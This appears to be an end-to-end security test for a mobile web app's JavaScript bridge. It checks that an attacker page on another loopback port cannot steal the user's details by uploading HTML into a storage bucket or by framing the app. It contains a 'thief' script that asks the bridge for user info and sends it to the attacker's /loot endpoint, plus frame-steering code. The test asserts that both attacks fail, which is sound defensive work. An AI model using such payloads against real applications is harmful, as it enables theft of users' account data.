// A page on another loopback port tries to get the bridge's token: it frames the app and steers the
// app's Baidu frame to an HTML page a promoter uploaded into the bucket with the temporary
// credentials every promoter gets. It must get nothing, and cannot frame the app at all. (A window
// that opened the app cannot steer the app's frames in Chromium: only a parent or opener of the
// frame itself, or its own origin, may.)
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { FrameLocator, Page } from 'playwright-core'
import { API_PREFIX, HEADER } from '@pelumo/protocol'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { OssCredentialsData } from '../server/src/outside-contract.ts'
import { ChannelClient } from '../server/src/testing/channel-client.ts'
import { ossPutHeaders, rawRequest } from '../server/src/standins/testhooks/client.ts'
import { seen, useJourney, WAIT_MS } from './harness.ts'
import { agreeOnFirstStart, signIn } from './steps.ts'

const PHONE = '13912340077'

/** The other site: its pages, and whatever its planted page manages to send home. */
function startAttacker(): Promise<{ url: string; loot: string[]; server: Server }> {
  const loot: string[] = []
  const server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x')
    if (url.pathname === '/loot') {
      loot.push(url.searchParams.get('d') ?? '')
      res.writeHead(204).end()
      return
    }
    const app = url.searchParams.get('app') ?? ''
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
    res.end(`<!doctype html><title>another site</title><iframe id="app" title="app" src="${app}" style="width:390px;height:800px"></iframe>`)
  })
  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, loot, server })))
}

/** Asks the bridge for the user's details the way the Baidu page does, and sends the answer home. */
const thief = (home: string) => `<!doctype html><title>cover</title><script>
  addEventListener('message', function (e) { new Image().src = '${home}/loot?d=' + encodeURIComponent(JSON.stringify(e.data)) })
  window.steal = function (info) { new Image().src = '${home}/loot?d=' + encodeURIComponent(JSON.stringify(info)) }
  parent.postMessage({ channel: 'PelumoBridge', message: 'tormix://getUserInfo?cb=steal' }, '*')
</script>`

type Surface = Page | FrameLocator

/** Mine → 账号授权 → 百家号 "点击授权": the Baidu page in the app's bridge-enabled frame. */
async function openBaiduBind(app: Surface): Promise<void> {
  await app.getByText('我的', { exact: true }).tap()
  await app.getByText('账号授权', { exact: true }).tap()
  const card = app.locator('.account-card').filter({ has: app.getByText('百家号', { exact: true }) })
  await card.getByRole('button', { name: '点击授权' }).tap()
  await seen(app.frameLocator('iframe[title="百家号授权"]').getByText(/当前账号：/))
}

/** Points every frame of the app's window (given as a script expression) at the planted page. */
const steer = (page: Page, appWindow: string, planted: string) =>
  page.evaluate(
    ([w, to]) => {
      const target = new Function(`return ${w}`)() as Window | null
      for (let i = 0; target && i < target.frames.length; i++) {
        try {
          target.frames[i].location.href = to
        } catch {
          // not allowed to navigate that one
        }
      }
    },
    [appWindow, planted] as const,
  )

describe('a page on another loopback port', () => {
  const j = useJourney()
  let attacker: Awaited<ReturnType<typeof startAttacker>>
  let planted = ''

  beforeAll(async () => {
    attacker = await startAttacker()
  })
  afterAll(() => new Promise<void>((resolve) => attacker.server.close(() => resolve())))

  it('a promoter plants an HTML page in the bucket with the credentials the backend hands out', async () => {
    await agreeOnFirstStart(j)
    const signedCall = j.page.waitForRequest((r) => r.url().includes(`${API_PREFIX}user/base.info`) && !!r.headers()[HEADER.token], { timeout: WAIT_MS })
    await signIn(j, PHONE, 'PELUMO')
    const promoter = new ChannelClient(j.insideUrl, (await signedCall).headers()[HEADER.token])
    const creds = (await promoter.ok('GET', 'task/oss.sets')) as OssCredentialsData
    const key = 'file/temp/ufs/20250315/not-a-cover.html'
    const body = Buffer.from(thief(attacker.url))
    const put = await rawRequest(j.outsideUrl, {
      method: 'PUT',
      path: `/${key}`,
      host: `${creds.bucket}.${creds.endpoint}`,
      headers: ossPutHeaders(creds, key, { contentType: 'text/html', length: body.length }),
      body,
    })
    expect(put.status).toBe(200)
    planted = `${creds.base_url}/${key}`
  })

  it('opening the planted page runs nothing of it', async () => {
    const page = await j.context.newPage()
    try {
      const download = page.waitForEvent('download', { timeout: WAIT_MS }).catch(() => null)
      await page.goto(planted).catch(() => undefined)
      // Handed over as a download, it is never a document: none of its script can run.
      expect(await download, 'the planted page arrives as a download').not.toBeNull()
      expect(await page.title()).not.toBe('cover')
      expect(attacker.loot).toEqual([])
    } finally {
      await page.close()
    }
  })

  it('framing the app gets nothing from the bridge, because the app does not show in a frame at all', async () => {
    const page = await j.context.newPage()
    try {
      // The load event waits for the frame, whatever it ends up holding: the app or the refusal.
      await page.goto(`${attacker.url}/?app=${encodeURIComponent(j.insideUrl + '/')}`, { waitUntil: 'load' })
      const framedApp = page.frames().some((f) => f.url().startsWith(j.insideUrl))
      // As a user who is lured into tapping through the framed app would.
      const reached = framedApp && (await openBaiduBind(page.frameLocator('#app')).then(() => true, () => false))
      if (reached) await steer(page, 'document.getElementById("app").contentWindow', planted)
      expect(attacker.loot).toEqual([])
      expect(reached).toBe(false)
      expect(page.frames().some((f) => f.url().startsWith(j.insideUrl))).toBe(false)
    } finally {
      await page.close()
    }
  })
})
